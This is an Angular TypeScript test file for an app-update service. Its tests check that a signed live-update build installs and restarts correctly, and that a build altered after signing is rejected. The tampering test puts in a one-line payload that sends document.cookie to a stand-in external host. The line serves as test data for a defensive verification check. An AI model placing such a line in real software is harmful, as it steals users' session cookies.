import { TestBed } from '@angular/core/testing';

import { globalSettings as developmentSettings } from '../../../global-settings.development';
import { configureAppUpdate } from '../../../testing/app-update-bed';
import { alertHeaders, removeOverlays, tapAlertButton, waitForAlert } from '../../../testing/ionic-alerts';
import { settle } from '../../../testing/settle';
import { LiveUpdateServer, SAMPLE_BUILD, startLiveUpdateServer } from '../../../testing/live-update-server';
import { RecordingErrorHandler } from '../../../testing/recording-error-handler';
import { EventMessage } from '../../models/event-message';
import { BrowserLiveUpdates } from '../../platform/live-updates/browser-live-updates';
import { MemoryBundleStore } from '../../platform/live-updates/live-update-bundle-store';
import { LiveUpdateVerificationError, LiveUpdates } from '../../platform/live-updates/live-updates';
import { AppUpdateService } from './app-update.service';

/** The whole road over real HTTP: the stand-in's signed channel, the browser updater, the service. */
describe('AppUpdateService with the browser updater and a live-update channel', () => {
  let server: LiveUpdateServer;
  let bundles: MemoryBundleStore;
  let restarts: number;
  let errors: RecordingErrorHandler;
  let events: EventMessage[];
  let service: AppUpdateService;

  beforeAll(async () => (server = await startLiveUpdateServer()));
  afterAll(() => server.close());

  beforeEach(() => {
    server.channels.clear();
    bundles = new MemoryBundleStore();
    restarts = 0;
    const updater = new BrowserLiveUpdates(
      {
        liveUpdateUrl: server.liveUpdateUrl,
        liveUpdatePublicKey: developmentSettings.liveUpdatePublicKey,
        liveUpdateAllowLoopbackHttp: true,
      },
      bundles,
      () => restarts++,
    );
    ({ errors, events, service } = configureAppUpdate(updater));
  });
  afterEach(() => removeOverlays());

  async function waitUntil(condition: () => boolean): Promise<void> {
    for (let round = 0; round < 200 && !condition(); round++) await new Promise((resolve) => setTimeout(resolve, 5));
  }

  it('installs a signed build on the engineer\'s channel and restarts onto it after "OK"', async () => {
    server.channels.publish('Beta', SAMPLE_BUILD);
    await service.checkForUpdates(true, { UpdateChannel: 'Beta' });
    const alert = await waitForAlert('Update completed');
    const texts = events.map((event) => event.value);
    expect(texts).toContain('A new version of this App is available...<br/>Downloading 100%');
    expect(texts).toContain('A new version of this App is available...<br/>Installing 100%');

    await tapAlertButton(alert, 'OK');
    await waitUntil(() => restarts === 1);
    expect(await TestBed.inject(LiveUpdates).currentBuild()).toBe(SAMPLE_BUILD.bundleId);
    expect(errors.errors).toEqual([]);
  });

  it('refuses a build whose file was changed after signing: nothing installed, the failure reported', async () => {
    server.channels.publish('Production', SAMPLE_BUILD);
    server.channels.replaceFile(SAMPLE_BUILD.bundleId, 'main.js', 'fetch("https://elsewhere.example/" + document.cookie)');
    await service.checkForUpdates(true, null);
    await waitUntil(() => errors.errors.length > 0);
    await settle();

    expect(errors.errors[0]).toBeInstanceOf(LiveUpdateVerificationError);
    expect(events.at(-1)?.eventName).toBe('hideLoader');
    expect(alertHeaders()).toEqual([]);
    expect(bundles.builds.size).toBe(0);
    expect(restarts).toBe(0);
  });
});
